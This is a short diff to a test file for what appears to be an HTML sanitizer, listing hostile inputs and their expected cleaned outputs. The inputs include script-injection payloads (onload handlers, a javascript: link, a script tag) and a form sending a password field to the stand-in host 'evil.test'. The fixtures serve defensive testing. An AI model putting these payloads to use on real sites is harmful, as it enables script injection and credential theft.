@@ -59,7 +59,10 @@ test.each([
     "<style> .a { background: url('data:image/svg+xml,\\3c svg>\\3c /svg>') } </style>",
   ],
   ['<style></style><body class="camp" onload="x()">', '<style></style></head><body class="camp">'],
-  ['<form action="//evil.test"><input name="password"></form><p popover>文字</p>', "<p>文字</p>"],
+  [
+    '<form action="//evil.test"><input name="password"></form><p popover>文字</p>',
+    "<body><p>文字</p>",
+  ],
   ['<style></style><a href="javascript:x()">链接</a><script>x()</script>', "<a>链接</a></body>"],
   [
     '<style></style><iframe class="film" src="https://a.test" onload="x()"></iframe>',
